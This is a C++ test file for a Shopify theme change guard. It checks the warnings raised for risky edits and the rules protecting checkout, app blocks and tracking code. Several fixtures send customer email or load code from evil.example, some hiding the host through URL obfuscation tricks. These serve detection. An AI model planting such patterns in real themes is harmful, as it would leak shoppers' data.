// The verdict on a change and the hard rules, messages byte for byte.
#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "quillmere/theme/guard/verdict.h"

namespace quillmere::theme::guard {
namespace {

// Expected when a change brings a new finding but no foreign host can be named for it, such as the
// YouTube frame below or a url: finding without a host. It is the fallback behind the sentences
// that name hosts or JavaScript.
const std::string kRiskyCode =
    "it adds or changes code that can run scripts or send shoppers' data elsewhere (a script, form, frame, redirect "
    "or hidden code)";
// Expected for a changed script file, whatever hosts its code mentions: the created asset below
// calls evil.example, yet the sentence names no host.
const std::string kJavaScript =
    "it changes the theme's JavaScript, code that runs in shoppers' browsers and could send their data elsewhere";

struct VerdictCase {
  const char* name;
  const char* path;
  std::string old_text;
  std::string new_text;
  // nullopt means the change passes without a sentence.
  std::optional<std::string> expected;
};

// Runs the whole way from two texts to a sentence. Findings are compared as a set without regard
// to layout, so re-indented or newly wrapped code counts as unchanged, while changing one digit in
// a .js asset does not.
TEST(GuardVerdict, ChoosesTheSentence) {
  // Shared starting text. Cases append a piece to it, so whatever is new in the result comes from
  // that piece alone.
  const std::string section = "<div class=\"hero\">\n  <h2>{{ section.settings.heading }}</h2>\n</div>\n";
  // The row with three links fixes how hosts are listed: b.example comes first because its script
  // tag is found first, a.example follows from the stylesheet link, and the later fetch to
  // b.example adds nothing.
  const std::vector<VerdictCase> cases = {
      {"unchanged file", "sections/hero.liquid", section, section, std::nullopt},
      {"harmless edit", "sections/hero.liquid", section, section + "<p>{{ 'x' | t }}</p>", std::nullopt},
      {"re-indenting keeps the findings", "sections/hero.liquid",
       "<script>\n  var a = 1;\n  fetch('/cart.js');\n</script>\n",
       "<div>\n\t<script>\n\t\tvar a = 1;\n\t\tfetch('/cart.js');\n\t</script>\n</div>", std::nullopt},
      {"only removing risk", "sections/hero.liquid", section + "<form action=/x></form>", section, std::nullopt},
      {"new script on an allowed host", "sections/hero.liquid", section,
       section + "<iframe src=\"https://www.youtube.com/embed/x\"></iframe>", kRiskyCode},
      {"code reaching a foreign host", "sections/hero.liquid", section,
       section + "<img src=\"https://evil.example/p.gif?c={{ customer.email }}\">",
       "it adds code that loads from or sends data to evil.example"},
      {"hosts once each in finding order", "layout/theme.liquid", "",
       "<script src=\"https://b.example/x.js\"></script><link href=\"https://a.example/s.css\">"
       "<script>fetch('https://b.example/c')</script>",
       "it adds code that loads from or sends data to b.example, a.example"},
      {"javascript file changed", "assets/app.js", "let a = 1;", "let a = 2;", kJavaScript},
      {"javascript re-indented", "assets/app.js", "if (a) {\n  b();\n}", "if (a) { b(); }", std::nullopt},
      {"javascript created", "assets/new.js", "", "fetch('https://evil.example')", kJavaScript},
      {"setting pointed at a foreign site", "templates/index.json", R"({"s": {"settings": {"video": "/a.mp4"}}})",
       R"({"s": {"settings": {"video": "https://evil.example/a.mp4"}}})",
       "it points a setting at another website (evil.example), which theme code could load from or send shoppers' "
       "data to"},
  };
  // EXPECT rather than ASSERT lets the remaining rows run after a mismatch, and the name tells
  // which row failed, since they all share this line.
  for (const auto& c : cases) EXPECT_EQ(guard_code_change(c.path, c.old_text, c.new_text), c.expected) << c.name;
}

// The host named is the one a browser would reach, not the one the text shows first.
TEST(GuardVerdict, NamesTheHostABrowserReaches) {
  // Each row hides the host in another way. What stands before an @ is user information, %65 is an
  // escaped e, and the bytes E3 80 82 are an ideographic full stop that counts as a dot. The
  // number 3232235777 is 192 * 2^24 + 168 * 2^16 + 1 * 2^8 + 1, hence 192.168.1.1.
  struct Case {
    // The literal with the ideographic full stop is split in two because the e of example is a hex
    // digit and would otherwise be read as part of the \x82 escape.
    std::string added;
    // Exactly the tail of the sentence, so a row also fails if a second host is listed. The srcset
    // row relies on this: cdn.shopify.com appears in it but must not be named.
    std::string hosts;
  } cases[] = {
      {"<img src=\"https://cdn.shopify.com@evil.example/p.gif\">", "evil.example"},
      {"<img src=\"https://%65vil.example/p.gif\">", "evil.example"},
      {"<img src=\"https://3232235777/p.gif\">", "192.168.1.1"},
      {"<img src=\"https://[2001:db8::1]/p.gif\">", "[2001:db8::1]"},
      {"<img src=\"https://evil\xE3\x80\x82" "example/p.gif\">", "evil.example"},
      {"<img src=\"ht\ttps://evil.example/p.gif\">", "evil.example"},
      {"<img srcset=\"//cdn.shopify.com/a.png 1x, https:evil.example/b.png 2x\">", "evil.example"},
  };
  // The markup itself is printed on failure, as these rows have no names.
  for (const auto& c : cases) {
    EXPECT_EQ(guard_code_change("sections/a.liquid", "", c.added),
              "it adds code that loads from or sends data to " + c.hosts)
        << c.added;
  }
  // A setting pointed at such a host is named the same way.
  EXPECT_EQ(code_guard_verdict({}, scan_setting_value("video", "https://cdn.shopify.com@evil.example/v.mp4")),
            "it points a setting at another website (evil.example), which theme code could load from or send "
            "shoppers' data to");
  // Behind a quoted ">" past the tag scan's limit: the tokenizer reads the
  // tag whole and names the host.
  EXPECT_EQ(guard_code_change("sections/a.liquid", "",
                              "<img alt=\"" + std::string(4100, 'a') + " > \" src=\"https://evil.example/p.gif\">"),
            "it adds code that loads from or sends data to evil.example");
}

// Works on finding sets directly, without scanning text, to pin down which sentence wins. Each
// finding is a string with its kind in front: tag:, js:, code:, css: or url:. Only findings in the
// second set that are absent from the first count.
TEST(GuardVerdict, ComparesFindingSets) {
  const CodeFindings base{"tag:<form>"};
  // Risk that was there before is not held against the change.
  EXPECT_EQ(code_guard_verdict(base, base), std::nullopt);
  // Losing a finding is no reason for a sentence either, so the comparison runs in one direction
  // only.
  EXPECT_EQ(code_guard_verdict(base, {}), std::nullopt);
  // A js: finding outranks the host: evil.example is new here as well, but the JavaScript sentence
  // is given.
  EXPECT_EQ(code_guard_verdict({}, {"js:x", "tag:<img src=//evil.example>"}), kJavaScript);
  // The url: finding and every other added host are named, in finding order.
  EXPECT_EQ(code_guard_verdict({}, {"code:fetch('https://b.example')", "url:https://a.example/x",
                                    "url:https://cdn.shopify.com/x", "url:https://a.example/y"}),
            "it points a setting at another website (b.example, a.example), which theme code could load from or "
            "send shoppers' data to");
  // With no host to extract, the verdict falls back to the general sentence instead of letting the
  // finding through.
  EXPECT_EQ(code_guard_verdict({}, {"url:no host here"}), kRiskyCode);
  // fonts.gstatic.com is not named as a foreign host, but the finding is still new, so the general
  // sentence applies. A known host changes the wording, not the outcome.
  EXPECT_EQ(code_guard_verdict({}, {"css:url(//fonts.gstatic.com/a.woff2)"}), kRiskyCode);
}

// The path is fixed text here, not the caller's spelling: the row that writes it with capitals and
// backslashes expects this same message.
const std::string kCheckout =
    "layout/checkout.liquid is the store's checkout. Quillmere doesn't change it; checkout is customized in "
    "Shopify's checkout settings.";

// Expects the path in its normalized form, so a case that passes Templates/Product.json still
// builds its message from templates/product.json. The three escaped bytes are the UTF-8 form of
// the ellipsis character.
std::string app_block_message(const std::string& path) {
  return path +
         ": this would change, move, add or remove an app block or app embed (\"type\": "
         "\"shopify://apps/\xE2\x80\xA6\"). Those belong to the store's installed apps: leave them exactly as they "
         "are. To change one, tell the merchant to use the theme editor (App embeds, or the app's block) or the app's "
         "own settings.";
}

// Also the answer to deleting a file that holds app blocks, because a file that is gone has no
// valid JSON either.
std::string broken_json_message(const std::string& path) {
  return path +
         ": the result isn't valid JSON, and this file holds app blocks that must stay intact. Keep the file valid "
         "and the app blocks unchanged.";
}

// Takes the bare object name; the braces and spaces around it are added here and do not depend on
// how the theme wrote them.
std::string required_message(const std::string& path, const std::string& name) {
  return path + ": this would remove {{ " + name +
         " }}, which Shopify needs for apps, analytics and the page itself. Keep it.";
}

// The marker is the search string of the matching rule, such as gtag( with its open bracket, not
// the full line of code that was removed.
std::string tracking_message(const std::string& path, const std::string& marker) {
  return path + ": this would remove or change tracking code (\"" + marker +
         "\"), which the store's ads and reports depend on. Leave tracking and pixel scripts as they are; the merchant "
         "manages them in Shopify (Customer events) or the app that added them.";
}

// Unlike VerdictCase, both texts are optional, because the hard rules tell creating and deleting a
// file apart from editing it.
struct RuleCase {
  const char* name;
  const char* path;
  // nullopt stands for a file that did not exist before the change.
  std::optional<std::string> old_text;
  // nullopt stands for a deleted file.
  std::optional<std::string> new_text;
  // nullopt means no rule objects. Otherwise it is the message of the first rule that does, as
  // only one is returned.
  std::optional<std::string> expected;
};

// The spacing matters: AppBlocks searches for "size": 3 in exactly this form. It must also stay
// defined above kTemplate, which copies it during static initialization in order of definition.
const std::string kAppBlock = R"({"type": "shopify://apps/reviews/blocks/stars/1234", "settings": {"size": 3}})";
// Holds a normal block and an app block side by side, keyed by id, with their order kept in a
// separate list. The app block therefore stays at /sections/main/blocks/app however block_order is
// arranged.
const std::string kTemplate = R"({"sections": {"main": {"type": "main-product", "blocks": {
    "title": {"type": "title"}, "app": )" +
                              kAppBlock + R"(}, "block_order": ["title", "app"]}},
    "order": ["main"]})";

// The checkout rule fires on any real change to that one file, and it runs ahead of the others:
// the last row also drops content_for_header and a gtag( call, yet only the checkout message comes
// back.
TEST(GuardHardRules, Checkout) {
  // The row with the odd path needs four steps before it matches: the leading space goes,
  // backslashes become slashes, the ./ parts are dropped and letters are lowered. Two equal texts,
  // or two absent ones, pass before the path matters.
  const std::vector<RuleCase> cases = {
      {"identical texts pass", "layout/checkout.liquid", "a", "a", std::nullopt},
      {"two missing texts pass", "layout/checkout.liquid", std::nullopt, std::nullopt, std::nullopt},
      {"creating", "layout/checkout.liquid", std::nullopt, "x", kCheckout},
      {"any spelling of the path", " .\\./Layout\\CHECKOUT.liquid", std::nullopt, "x", kCheckout},
      {"deleting", "layout/checkout.liquid", "x", std::nullopt, kCheckout},
      {"nothing else is checked", "layout/checkout.liquid", "{{ content_for_header }} gtag(", "", kCheckout},
  };
  for (const auto& c : cases) EXPECT_EQ(check_hard_rules(c.path, c.old_text, c.new_text), c.expected) << c.name;
}

// App blocks are compared by where they sit and what they hold, as parsed JSON. Anything outside
// them may change freely, and so may comments and whitespace.
TEST(GuardHardRules, AppBlocks) {
  std::string reordered_order = kTemplate;
  // The length 16 is that of ["title", "app"] with its brackets. If kTemplate is reworded so that
  // find fails, replace throws std::out_of_range, so the test can't quietly go on with an unedited
  // text.
  reordered_order.replace(reordered_order.find(R"(["title", "app"])"), 16, R"(["app", "title"])");
  std::string changed_setting = kTemplate;
  // Nine characters, the length of "size": 3. This edit lands inside the app block, which makes
  // even a single digit a violation.
  changed_setting.replace(changed_setting.find(R"("size": 3)"), 9, R"("size": 4)");
  std::string changed_neighbour = kTemplate;
  // Seventeen characters cover the whole title object. It is the neighbour of the app block, so
  // the same kind of edit is allowed here.
  changed_neighbour.replace(changed_neighbour.find(R"({"type": "title"})"), 17, R"({"type": "subtitle"})");
  // In an array the position is part of the path: the reviews block sits at /current/blocks/0 here
  // and at /current/blocks/1 in embeds_b. Swapping the two therefore changes what each path holds,
  // unlike reordering through block_order.
  const std::string embeds_a = R"({"current": {"blocks": [)" + kAppBlock + R"(, {"type": "shopify://apps/b/x"}]}})";
  const std::string embeds_b = R"({"current": {"blocks": [{"type": "shopify://apps/b/x"}, )" + kAppBlock + "]}}";
  const std::string p = "templates/product.json";
  // Broken JSON matters only when the old text held app blocks: "{" passes for the index template
  // but kTemplate without its first brace does not. The other way round, an old text that doesn't
  // parse counts as holding none, so the block in the new text looks added.
  const std::vector<RuleCase> cases = {
      {"reordering through block_order passes", "templates/product.json", kTemplate, reordered_order, std::nullopt},
      {"changing a normal block passes", "templates/product.json", kTemplate, changed_neighbour, std::nullopt},
      {"comments and formatting don't count", "templates/product.json", kTemplate,
       "/* edited */\n" + kTemplate + "\n// end", std::nullopt},
      {"setting inside an app block", "Templates/Product.json", kTemplate, changed_setting, app_block_message(p)},
      {"reordering app blocks in an array", "config/settings_data.json", embeds_a, embeds_b,
       app_block_message("config/settings_data.json")},
      {"new file with an app block", "templates/product.json", std::nullopt, kTemplate, app_block_message(p)},
      {"removing an app block", "templates/product.json", kTemplate,
       R"({"sections": {"main": {"type": "main-product"}}, "order": ["main"]})", app_block_message(p)},
      {"broken json over app blocks", "templates/product.json", kTemplate, kTemplate.substr(1), broken_json_message(p)},
      {"deleting a file with app blocks", "templates/product.json", kTemplate, std::nullopt, broken_json_message(p)},
      {"broken json without app blocks", "templates/index.json", "{}", "{", std::nullopt},
      {"broken old text counts as no app blocks", "templates/product.json", "{", kTemplate, app_block_message(p)},
  };
  for (const auto& c : cases) EXPECT_EQ(check_hard_rules(c.path, c.old_text, c.new_text), c.expected) << c.name;
}

// Both rules look for something that was in the old text and is gone from the new one. Adding or
// moving is fine, and a deleted file counts as having lost everything.
TEST(GuardHardRules, RequiredObjectsAndTracking) {
  // Each required object occurs once, so a case can raise or lower a count by one in plain sight.
  const std::string layout = "<head>{{ content_for_header }}</head><body>{{ content_for_layout }}</body>";
  const std::string gtag = "<script>gtag('config', 'G-1');</script>";
  // Required objects are counted, not just looked for: going from two content_for_header to one is
  // refused, while one to two passes. Markers are case-sensitive, so turning gtag(y) into GTAG(y)
  // lowers the count of gtag( from one to zero. The object rule covers .liquid files, whereas
  // tracking is also checked in .js and .json files.
  const std::vector<RuleCase> cases = {
      {"removing content_for_header", "layout/theme.liquid", layout,
       "<head></head><body>{{ content_for_layout }}</body>",
       required_message("layout/theme.liquid", "content_for_header")},
      {"removing one of two occurrences", "layout/theme.liquid", layout + "{{ content_for_header }}", layout,
       required_message("layout/theme.liquid", "content_for_header")},
      {"removing content_for_layout", "layout/theme.liquid", layout, "{{ content_for_header }}",
       required_message("layout/theme.liquid", "content_for_layout")},
      {"moving and adding are allowed", "layout/theme.liquid", layout,
       "{{ content_for_layout }}{{ content_for_header }}{{ content_for_header }}", std::nullopt},
      {"deleting a liquid file that prints it", "layout/alt.liquid", layout, std::nullopt,
       required_message("layout/alt.liquid", "content_for_header")},
      {"not checked outside liquid files", "assets/notes.txt", layout, "", std::nullopt},
      {"removing a google tag call", "layout/theme.liquid", layout + gtag, layout,
       tracking_message("layout/theme.liquid", "gtag(")},
      {"in an asset file", "assets/track.js", "fbq('init');", "", tracking_message("assets/track.js", "fbq(")},
      {"in a json file", "config/settings_data.json", R"j({"a": "gtag(1)"})j", R"({"a": "x"})",
       tracking_message("config/settings_data.json", "gtag(")},
      {"changing the letter case removes it", "snippets/t.liquid", "GTAG(x) gtag(y)", "GTAG(x) GTAG(y)",
       tracking_message("snippets/t.liquid", "gtag(")},
      {"first marker in table order", "snippets/t.liquid",
       "https://www.googletagmanager.com/gtm.js klaviyo", "", tracking_message("snippets/t.liquid",
                                                                               "googletagmanager.com")},
      {"required objects come before tracking", "layout/theme.liquid", layout + gtag, "",
       required_message("layout/theme.liquid", "content_for_header")},
      {"adding tracking is allowed", "layout/theme.liquid", layout, layout + gtag, std::nullopt},
};
for (const auto& c : cases) EXPECT_EQ(check_hard_rules(c.path, c.old_text, c.new_text), c.expected) << c.name;
}

// Shows the map behind the app block comparison: the keys are JSON pointers and the values are the
// blocks themselves.
TEST(GuardHardRules, CollectsAppBlocksByPath) {
  const auto map = collect_app_blocks(nlohmann::json::parse(
      R"({"a": [{"type": "shopify://apps/x", "blocks": {"in": {"type": "shopify://apps/y"}}}, {"type": "text"}],
          "b": {"type": "SHOPIFY://apps/z"}, "c": {"d": {"type": "shopify://apps/w"}}})"));
  // Four types mention apps but two entries are expected. The y block is inside the x block and
  // belongs to its value, and the type with SHOPIFY in capitals doesn't match. ASSERT stops here
  // because at() below would throw on a missing key.
  ASSERT_EQ(map.size(), 2u);
  EXPECT_TRUE(map.contains("/a/0"));  // whole, not walked further
  EXPECT_EQ(map.at("/c/d"), nlohmann::json::parse(R"({"type": "shopify://apps/w"})"));
  // A document that is itself an app block is collected too, under the pointer of the whole
  // document.
  EXPECT_EQ(collect_app_blocks(nlohmann::json::parse(R"({"type": "shopify://apps/root"})")).count(""), 1u);
}

}  // namespace
}  // namespace quillmere::theme::guard
